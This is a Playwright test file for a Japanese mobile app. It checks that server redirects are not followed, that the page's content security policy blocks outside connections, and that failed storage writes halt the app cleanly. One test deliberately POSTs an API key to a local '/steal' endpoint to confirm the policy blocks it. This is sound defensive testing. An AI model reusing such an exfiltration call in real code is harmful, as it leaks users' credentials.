// Faults the app must not carry on through: a server that redirects its requests elsewhere, and
// a store write that fails and stops the app.
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test } from './fixtures';
import { acceptTerms, startToTerms, tableRows } from './flows';

const STORE_STOPPED = 'アプリデータの保存に失敗しました。\n処理を継続できません。';

test.describe('a redirect from the server', () => {
  // The policy is bypassed so that what is shown holds by the HTTP client alone.
  test.use({ bypassCSP: true });

  test('is not followed: nothing reaches the other host, and the request fails as with no reply', async ({
    page,
    sim,
  }) => {
    const received: string[] = [];
    const other = createServer((req, res) => {
      received.push(`${req.method} ${req.url}`);
      res.writeHead(200, { 'content-type': 'application/json', 'access-control-allow-origin': '*' });
      res.end(JSON.stringify({ Result: 1, Message: null, ErrorStatus: null, ApiKey: 'k', CustomerID: 1 }));
    });
    await new Promise<void>((resolve) => other.listen(0, '127.0.0.2', resolve));
    const { port } = other.address() as AddressInfo;
    try {
      await sim.fail({
        task: 'v2_initialize',
        mode: 'redirect',
        location: `http://127.0.0.2:${port}/prod/mypage_mobile/api/v2_initialize`,
      });
      await page.goto('/');
      const dialog = page.locator('ons-alert-dialog');
      await expect(dialog.locator('.alert-dialog-content')).toContainText('サーバーとの通信に失敗しました。');
      expect(received).toEqual([]);
      // OK tries again, against the server itself.
      await dialog.locator('.alert-dialog-button', { hasText: 'OK' }).click();
      await expect(page.locator('#pageTerms')).toBeVisible();
      expect(received).toEqual([]);
      expect(await sim.requests('v2_initialize')).toHaveLength(2);
    } finally {
      await new Promise((resolve) => other.close(resolve));
    }
  });
});

test("the page's policy lets it connect to its own origin only (the demo brand's API is on it)", async ({
  page,
}) => {
  await page.goto('/');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toMatch(/(?:^|; )connect-src 'self'(?:;|$)/);
  const violated = await page.evaluate(() => {
    const seen = new Promise<string>((resolve) =>
      document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), {
        once: true,
      }),
    );
    fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'api_key=k' }).catch(() => undefined);
    return seen;
  });
  expect(violated).toBe('connect-src');
});

test.describe('once a failed store write has stopped the app', () => {
  test('a failed identity write: init_execute_flag and the identity are not stored', async ({
    page,
    consoleLines,
  }) => {
    await page.route('**/mypage_mobile/api/v2_initialize', async (route) => {
      // The identity's bulk write is the next write after this reply.
      await page.evaluate(() => window.__device!.failNextStoreWrites(1));
      await route.continue();
    });
    await page.goto('/');
    await expect(page.locator('#errorDialog .error-dialog-message')).toHaveText(STORE_STOPPED);
    // The proof of the new identity still ran; its flag was refused.
    await expect
      .poll(() => consoleLines.some((l) => l.includes('the app has stopped; init_execute_flag not written')))
      .toBe(true);
    // Only what came before the identity: the first run's mark that it is not proven.
    const rows = await tableRows(page);
    expect(Object.keys(rows)).toEqual(['base_url', 'init_execute_flag']);
    expect(rows.init_execute_flag).toBe('false');
  });

  test('failed writes during the terms: nothing later commits, the store is as it was', async ({
    page,
    sim,
    consoleLines,
  }) => {
    await startToTerms(page);
    const before = await tableRows(page);
    // The list removal and the salon information's bulk write fail.
    await page.evaluate(() => window.__device!.failNextStoreWrites(2));
    await acceptTerms(page);
    await expect(page.locator('#errorDialog .error-dialog-message')).toHaveText(STORE_STOPPED);
    // The push registration still answers; its device ID is refused too.
    await expect.poll(async () => (await sim.requests('register_device')).length).toBe(1);
    await expect
      .poll(() => consoleLines.some((l) => l.includes('the app has stopped; registration_id not written')))
      .toBe(true);
    expect(consoleLines.some((l) => l.includes('the app has stopped; a queued statement not written'))).toBe(
      true,
    );
    expect(await tableRows(page)).toEqual(before);
  });
});
